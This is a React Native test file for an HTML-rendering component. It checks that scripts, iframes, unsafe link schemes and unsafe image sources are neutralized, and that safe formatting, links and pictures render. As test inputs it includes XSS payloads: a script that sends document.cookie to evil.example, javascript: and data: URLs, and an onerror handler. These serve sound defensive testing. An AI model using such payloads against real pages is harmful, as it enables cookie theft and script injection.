import { fireEvent, render, screen, userEvent } from '@testing-library/react-native';
import { Image, Linking } from 'react-native';
import { PaperProvider } from 'react-native-paper';

import { darkTheme, lightTheme } from '../../../../constant/styles';
import { platform } from '../../../../platform';
import type { FakePlatform } from '../../../../platform/fakes';
import { HtmlText } from '../html_text';

/**
 * Looks the launcher up at each call, so the list is read as it stands after the tap.
 */
const opened = () => (platform() as FakePlatform).launcher.opened;

// Links leave the app only through the launcher, never through the renderer's own opener.
let linkingOpen: jest.SpyInstance;
beforeEach(() => {
  linkingOpen = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
// The expectation has to come before the restore, which removes the spy it looks at.
afterEach(() => {
  expect(linkingOpen).not.toHaveBeenCalled();
  jest.restoreAllMocks();
});

async function show(html: string, theme = lightTheme()) {
  await render(
    <PaperProvider theme={theme}>
      <HtmlText html={html} width={320} />
    </PaperProvider>,
  );
}

const pictures = () => screen.UNSAFE_queryAllByType(Image);

describe('HtmlText', () => {
  it('shows the text but never the content of scripts, styles or embedded pages', async () => {
    await show(
      '<p>Dear <b>team</b>,</p><script>fetch("https://evil.example/?k="+document.cookie)</script>' +
        '<style>p { display: none }</style><noscript>Enable scripts</noscript>' +
        '<iframe src="https://evil.example">frame text</iframe><form><button>Send</button></form>',
    );
    // The visible word is checked first, so the absences below cannot pass merely because nothing
    // was drawn.
    expect(screen.getByText('team')).toBeOnTheScreen();
    for (const hidden of [/fetch/, /display/, /Enable scripts/, /frame text/, /Send/]) {
      expect(screen.queryByText(hidden)).toBeNull();
    }
  });

  // The entity &#9; becomes a tab when the HTML is parsed, so the policy meets a real tab inside
  // the scheme.
  it.each([
    ['a script address', '<a href="javascript:alert(1)">Read</a>'],
    ['a script address hidden by a tab', '<a href="java&#9;script:alert(1)">Read</a>'],
    ['an inline page', '<a href="data:text/html,<b>x</b>">Read</a>'],
    ['a file on the phone', '<a href="file:///data/data/com.zelmo.app/x">Read</a>'],
    ['an event handler only', '<a onclick="alert(1)">Read</a>'],
  ])('a link to %s does nothing when tapped', async (_case, html) => {
    await show(html);
    await userEvent.setup().press(screen.getByText('Read'));
    expect(opened()).toEqual([]);
  });

  it.each([
    ['https://zelmo.example/handbook', 'https://zelmo.example/handbook'],
    ['tel:+62812345', 'tel:+62812345'],
    ['mailto:hr@zelmo.example', 'mailto:hr@zelmo.example'],
  ])('a link to %s opens it outside the app', async (href, link) => {
    // The onclick is there to show that removing a handler leaves the link beside it working.
    await show(`<p>See <a href="${href}" onclick="alert(1)">Read</a></p>`);
    await userEvent.setup().press(screen.getByText('Read'));
    expect(opened()).toEqual([link]);
  });

  it('a link that no app can open is ignored', async () => {
    (platform() as FakePlatform).launcher.failing = true;
    await show('<a href="https://zelmo.example/news">Read</a>');
    await userEvent.setup().press(screen.getByText('Read'));
    // The address is recorded although opening it failed, which shows that the tap reached the
    // launcher and that the failure was then swallowed.
    expect(opened()).toEqual(['https://zelmo.example/news']);
  });

  it.each([
    ['light', lightTheme()],
    ['dark', darkTheme()],
  ])('draws a link in the accent of the %s theme, underlined', async (_theme, theme) => {
    await show('<p>See <a href="https://zelmo.example">the handbook</a></p>', theme);
    expect(screen.getByText('the handbook')).toHaveStyle({
      color: theme.app.accentText,
      textDecorationLine: 'underline',
    });
    expect(screen.getByText('See the handbook')).toHaveStyle({ color: theme.app.text });
  });

  it('keeps the look of the text-level tags, and nests bold within italic', async () => {
    await show('<p><b>b</b> <strong>s</strong> <em>e <b>eb</b></em> <u>u</u> <code>c</code> <small>m</small></p>');
    expect(screen.getByText('b')).toHaveStyle({ fontWeight: 'bold' });
    expect(screen.getByText('s')).toHaveStyle({ fontWeight: 'bold' });
    expect(screen.getByText('e')).toHaveStyle({ fontStyle: 'italic' });
    expect(screen.getByText('eb')).toHaveStyle({ fontStyle: 'italic', fontWeight: 'bold' });
    expect(screen.getByText('u')).toHaveStyle({ textDecorationLine: 'underline' });
    expect(screen.getByText('c')).toHaveStyle({ fontFamily: 'monospace' });
    expect(screen.getByText('m')).toHaveStyle({ fontSize: 14 * 0.83 });
  });

  it.each([
    ['h1', 28, 36],
    ['h3', 14 * 1.17, 22],
    ['h6', 14 * 0.67, 22],
  ])('draws an %s bold at %d points, its lines %d apart', async (tag, size, lineHeight) => {
    await show(`<${tag}>Title</${tag}><p>Body</p>`);
    expect(screen.getByText('Title')).toHaveStyle({ fontWeight: 'bold', fontSize: size, lineHeight });
    expect(screen.getByText('Body')).not.toHaveStyle({ fontWeight: 'bold' });
  });

  it.each([
    [
      'white space collapsed as in a browser',
      '<p>  Buses \n\t leave   at <b> 07:00 </b> sharp </p>',
      'Buses leave at 07:00 sharp',
    ],
    [
      'named and numeric references',
      '<p>&copy; 2026 &mdash; &ldquo;Caf&eacute;&rdquo; &#8364;5 &#x263A; &amp;co</p>',
      '© 2026 — “Café” €5 ☺ &co',
    ],
    ['a no-break space kept', '<p>a&nbsp;&nbsp;b</p>', 'a\u00a0\u00a0b'],
    ['a break as a new line', '<p>one<br>  two</p>', 'one\ntwo'],
    ['unknown tags showing their text', '<p>Unknown <blink>tag</blink> text</p>', 'Unknown tag text'],
    ['an unclosed tag keeping the rest', '<p>Start <b>bold <i>both</p>', 'Start bold both'],
    ['misnested tags keeping every word', '<p><b>one <i>two</b> three</i> four</p>', 'one two three four'],
    ['preformatted text as written', '<pre>\n a   b\n  c</pre>', ' a   b\n  c'],
    ['tags named like object members', '<p><constructor>a</constructor> <tostring>b</tostring></p>', 'a b'],
    ['a stray "<" as text', '<p>1 < 2 and 3 > 2</p>', '1 < 2 and 3 > 2'],
  ])('shows %s', async (_case, html, text) => {
    await show(html);
    expect(screen.getByText(text)).toBeOnTheScreen();
  });

  it('numbers an ordered list from its start, and lists inside it with letters', async () => {
    await show('<ol start="3"><li>Third</li><li>Fourth<ol><li>Inner</li></ol></li></ol><ul><li>Dot</li></ul>');
    for (const text of ['3. ', 'Third', '4. ', 'Fourth', 'A. ', 'Inner', 'Dot']) {
      expect(screen.getByText(text)).toBeOnTheScreen();
    }
  });

  it('draws the text in the theme whatever its inline styles ask', async () => {
    await show('<p style="color: #ffffff; font-size: 40px; display: none" align="center">White on white</p>');
    expect(screen.getByText('White on white')).toHaveStyle({ color: lightTheme().app.text, fontSize: 14 });
  });

  it.each([
    ['a file on the phone', 'file:///sdcard/secret.png'],
    ['a script address', 'javascript:alert(1)'],
    ['an inline page', 'data:text/html,<script>alert(1)</script>'],
    ['no address at all', undefined],
  ])('never loads a picture from %s', async (_case, src) => {
    await show(`<p>Before</p><img ${src === undefined ? '' : `src="${src}"`} alt="x"><p>After</p>`);
    expect(pictures()).toEqual([]);
    expect(screen.getByText('After')).toBeOnTheScreen();
  });

  it.each([
    ['a wide picture narrowed to the text', 1280, 960, 320, 240],
    ['a small picture at its own size', 64, 48, 64, 48],
  ])('draws %s, keeping its shape', async (_case, width, height, shownWidth, shownHeight) => {
    await show('<img src="https://zelmo.example/a.png" srcset="file:///x 2x" onerror="steal()" alt="Team photo">');
    const [picture] = pictures();
    expect(picture.props.source).toEqual({ uri: 'https://zelmo.example/a.png' });
    await fireEvent(picture, 'load', { nativeEvent: { source: { width, height } } });
    expect(screen.getByLabelText('Team photo')).toHaveStyle({ width: shownWidth, height: shownHeight });
  });

  it('takes a picture out when it cannot be loaded', async () => {
    await show('<img src="https://zelmo.example/gone.png"><p>After</p>');
    await fireEvent(pictures()[0], 'error');
    expect(pictures()).toEqual([]);
    expect(screen.getByText('After')).toBeOnTheScreen();
  });
});
